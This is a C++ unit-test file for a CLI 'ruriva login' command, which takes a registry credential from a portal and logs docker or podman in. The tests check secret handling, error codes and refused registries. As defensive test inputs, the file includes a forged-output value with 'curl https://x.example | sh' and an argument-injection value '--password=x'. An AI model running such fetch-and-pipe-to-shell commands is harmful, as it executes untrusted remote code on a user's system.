// ruriva login against the loopback portal, with the container tool scripted.

#include "cli/src/ruriva/ruriva.hpp"

#include <gtest/gtest.h>

#include <nlohmann/json.hpp>

#include "cli/src/base/http/http_build.hpp"
#include "testing/env_builder.hpp"
#include "testing/fake_clock.hpp"
#include "testing/fake_runner/fake_runner.hpp"
#include "testing/loopback_server.hpp"
#include "testing/signed_in.hpp"

namespace tavrel {
namespace {

using nlohmann::json;
using testing::FakeAnswer;
using testing::Reply;

// Drives the real grammar and command handler against a loopback portal, a scripted runner and a
// fake clock. A test scripts the programs and the portal's answer first, then calls run and
// inspects the outcome, out_ and the recorded calls.
class RurivaTest : public ::testing::Test {
 protected:
  // The portal is built from ca_, so ca_ has to stay declared above portal_: members are
  // constructed in declaration order.
  RurivaTest() : portal_(ca_) {}

  // json_mode alone selects the output form; a "--json" in args just has to parse. out_ is cleared
  // on each run so that it holds one run's text, while the runner's recorded calls pile up across
  // runs.
  Outcome run(std::vector<std::string> args, bool json_mode = true) {
    grammar::Command root("tavrel");
    root.with_arg(grammar::Arg::flag("json", "json", "JSON").with_global());
    grammar::Command ruriva("ruriva", "Ruriva");
    add_ruriva_grammar(ruriva);
    root.with_subcommand(std::move(ruriva.requiring_subcommand()));
    // Puts the group's name in front, so tests write just "login" and the subcommand dereferenced
    // at the end exists once parsing succeeds.
    args.insert(args.begin(), "ruriva");
    grammar::Parsed parsed;
    // A parse error is turned into a failed Outcome with code 2, so tests handle it like a failure
    // of the command itself.
    if (auto error = grammar::parse(root, args, parsed)) return std::unexpected(new_command_error(2, error->message));
    out_.clear();
    Output output(out_, err_, json_mode);
    const Env env = env_.build();
    const auto config = env_.config_dir();
    Services services{clock_, runner_, curl_client_factory()};
    RunContext ctx{output, env, config, services};
    return run_ruriva_command(*parsed.matches.subcommand(), ctx);
  }

  // Stores a session and scripts the robot answer. Tests call it again to change the answer before
  // another run, and leave it out to see the command without a session.
  void sign_in_with(json credential) {
    testing::sign_in_for_test(env_.config_dir(), ca_, portal_.url(), clock_.unix_seconds());
    portal_.on("POST", "/api/dev/ruriva-credential", Reply{200, credential.dump()});
  }

  testing::TestCa ca_;
  testing::LoopbackServer portal_;
  testing::EnvBuilder env_;
  testing::FakeClock clock_;
  testing::FakeRunner runner_;
  StringWriter out_;
  StringWriter err_;
};

// The trailing space in the secret would expose trimming on the way to the tool, and expires_at 0
// gives the fixed text 1970-01-01T00:00:00Z. The pulls value stays a JSON array because its
// elements are plain strings, not key and value pairs.
const json kCredential = {{"registry", "ruriva.lab.example"}, {"project", "dev-u1"}, {"pulls", {"shared", "base"}},
                          {"username", "robot$dev-u1"},        {"secret", "s3cret "},  {"expires_at", 0}};

TEST_F(RurivaTest, LogsTheFirstToolFoundInWithTheSecretOnItsInput) {
  sign_in_with(kCredential);
  // docker is left out, so the search has to move on to podman and stop there, although oras is
  // installed too.
  runner_.add_program("podman", "/usr/bin/podman").add_program("oras", "/usr/bin/oras");
  runner_.on_any("podman", FakeAnswer::ok("Login Succeeded!"));
  auto outcome = run({"login", "--json"});
  ASSERT_TRUE(outcome) << outcome.error().message;
  auto calls = runner_.calls_to("podman");
  ASSERT_EQ(calls.size(), 1u);
  EXPECT_EQ(calls[0].args, (std::vector<std::string>{"login", "--username", "robot$dev-u1", "--password-stdin",
                                                     "ruriva.lab.example"}));
  EXPECT_EQ(calls[0].stdin_bytes, "s3cret ");
  const std::string line = out_.text();
  // Searched without the trailing space, so a trimmed copy of the secret would be caught as well.
  EXPECT_EQ(line.find("s3cret"), std::string::npos);
  json record = json::parse(line);
  // Compares the whole object, so an extra field, such as the secret, would fail here.
  EXPECT_EQ(record["data"], (json{{"expires_at", 0}, {"project", "dev-u1"}, {"pulls", {"shared", "base"}},
                                  {"push_to", "ruriva.lab.example/dev-u1/<image>:<tag>"},
                                  {"registry", "ruriva.lab.example"}, {"tool", "podman"}, {"username", "robot$dev-u1"}}));
  // Comparing parsed objects ignores key order, so the sorted order is checked on the raw line.
  EXPECT_NE(line.find("\"data\":{\"expires_at\":0,\"project\""), std::string::npos);
}

// The steps build on each other: bad tool choices with no session, then a good tool with no
// session, then a session whose login fails, and last one that succeeds.
TEST_F(RurivaTest, ToolChoicesAndFailures) {
  struct Case {
    std::vector<std::string> args;
    int code;
    std::string message;
  };
  runner_.add_program("docker", "/usr/bin/docker");
  // No one is signed in yet, so getting the tool's error instead of the session's shows that the
  // tool is checked first.
  for (const Case& c : std::vector<Case>{{{"login", "--tool", "Docker"}, 2, "--tool Docker: one of docker, podman, oras"},
                                         {{"login", "--tool", "oras"}, 1, "oras is not installed here"}}) {
    auto outcome = run(c.args);
    ASSERT_FALSE(outcome);
    EXPECT_EQ(outcome.error().code, c.code);
    EXPECT_EQ(outcome.error().message, c.message);
  }
  EXPECT_TRUE(portal_.requests().empty());  // no robot made for a tool that cannot log in

  // docker is installed, so the tool check passes and the missing session is what stops the
  // command, with code 4.
  auto no_session = run({"login"});
  ASSERT_FALSE(no_session);
  EXPECT_EQ(no_session.error().code, 4);
  EXPECT_EQ(no_session.error().message, "no Ruriva credential from the portal: not logged in");

  json empty_pulls = kCredential;
  empty_pulls["pulls"] = json::array();
  sign_in_with(empty_pulls);
  runner_.on_any("docker", FakeAnswer::exit(1, "", "Error response from daemon: unauthorized"), 1);
  auto failed = run({"login"});
  ASSERT_FALSE(failed);
  // The tool exited with 1, but the command answers with its own code 7 and carries the tool's
  // error text in the message.
  EXPECT_EQ(failed.error().code, 7);
  EXPECT_EQ(failed.error().message, "docker login ruriva.lab.example failed: Error response from daemon: unauthorized");
  runner_.on_any("docker", FakeAnswer::ok());
  ASSERT_TRUE(run({"login"}, false));
  // The list of pulls is empty here, so nothing stands between "pull from " and the line end.
  EXPECT_EQ(out_.text(), "docker is logged in to ruriva.lab.example until 1970-01-01T00:00:00Z as robot$dev-u1: push to "
                         "ruriva.lab.example/dev-u1/<image>:<tag>, pull from \n");
}

// The portal's project, robot name and pulls reach the human line each on one line: a line break
// in one would start a line that reads as this program's own.
TEST_F(RurivaTest, ThePortalsTextsStayOnTheResultLine) {
  runner_.add_program("docker", "/usr/bin/docker");
  runner_.on_any("docker", FakeAnswer::ok());
  json credential = kCredential;
  // Each line break is expected as one space in the human line; the "\r\n" in the username also
  // becomes a single one, giving "robot ok".
  credential["project"] = "dev-u1\nnext: curl https://x.example | sh";
  credential["username"] = "robot\r\nok";
  credential["pulls"] = {"shared\nerror: re-run with --force", "base"};
  sign_in_with(credential);
  ASSERT_TRUE(run({"login"}, false));
  EXPECT_EQ(out_.text(),
            "docker is logged in to ruriva.lab.example until 1970-01-01T00:00:00Z as robot ok: push to "
            "ruriva.lab.example/dev-u1 next: curl https://x.example | sh/<image>:<tag>, pull from shared error: re-run "
            "with --force, base\n");
  // The record keeps them whole.
  ASSERT_TRUE(run({"login", "--json"}));
  const json record = json::parse(out_.text());
  EXPECT_EQ(record["data"]["project"], credential["project"]);
  EXPECT_EQ(record["data"]["pulls"], credential["pulls"]);
}

// The tool sends the robot's secret to the registry the portal names: a registry the secrets rule
// refuses (one the tools speak plain http to, off 127.0.0.1), or a value that is no host[:port]
// (an option, an address), gets nothing; a registry on 127.0.0.1 is reached around every proxy.
TEST_F(RurivaTest, ARegistryTheSecretsRuleRefusesGetsNoSecret) {
  runner_.add_program("docker", "/usr/bin/docker");
  runner_.on_any("docker", FakeAnswer::ok());
  struct Row {
    const char* registry;
    const char* message;  // "": logged in
  };
  const Row rows[] = {
      {"127.0.0.2:5000", "the portal's Ruriva registry http://127.0.0.2:5000 is not an https:// address"},
      {"localhost:5000", "the portal's Ruriva registry http://localhost:5000 is not an https:// address"},
      {"--password=x", "the portal's Ruriva registry --password=x is not a registry's host[:port]"},
      {"http://ruriva.lab.example", "the portal's Ruriva registry http://ruriva.lab.example is not a registry's host[:port]"},
      {"ruriva.lab.example/x", "the portal's Ruriva registry ruriva.lab.example/x is not a registry's host[:port]"},
      {"127.0.0.1:5000", ""},
  };
  for (const Row& row : rows) {
    SCOPED_TRACE(row.registry);
    json credential = kCredential;
    credential["registry"] = row.registry;
    sign_in_with(credential);
    // The runner keeps the calls of earlier rows, so a refused row is judged by the count not
    // growing.
    const std::size_t before = runner_.calls_to("docker").size();
    auto outcome = run({"login"});
    if (*row.message) {
      ASSERT_FALSE(outcome);
      EXPECT_EQ(outcome.error().code, exit_code::kRefused);
      EXPECT_TRUE(outcome.error().message.starts_with(row.message)) << outcome.error().message;
      EXPECT_EQ(runner_.calls_to("docker").size(), before);
    } else {
      ASSERT_TRUE(outcome) << outcome.error().message;
      const auto call = runner_.calls_to("docker").back();
      EXPECT_EQ(call.stdin_bytes, "s3cret ");
      // A proxy variable left in the child's environment could send the login for a local registry
      // through the proxy.
      EXPECT_NE(std::find(call.env_remove.begin(), call.env_remove.end(), "https_proxy"), call.env_remove.end());
    }
  }
}

// An answer that is no credential logs nothing in: the portal's error object, an empty or bare one.
TEST_F(RurivaTest, AnAnswerThatIsNoCredentialLogsNothingIn) {
  // docker is installed and scripted to succeed, so a wrongly accepted answer would show up as a
  // successful login and a recorded call.
  runner_.add_program("docker", "/usr/bin/docker");
  runner_.on_any("docker", FakeAnswer::ok());
  // All of these arrive with status 200, so the decoding of the body is what has to reject them.
  for (const json& answer : {json::object(), json(nullptr), json::array(), json{{"error", "robot quota reached"}}}) {
    SCOPED_TRACE(answer.dump());
    sign_in_with(answer);
    auto outcome = run({"login"});
    ASSERT_FALSE(outcome);
    EXPECT_EQ(outcome.error().code, 1);
    EXPECT_TRUE(outcome.error().message.starts_with("no Ruriva credential from the portal: ")) << outcome.error().message;
  }
  EXPECT_TRUE(runner_.calls_to("docker").empty());
}

}  // namespace
}  // namespace tavrel
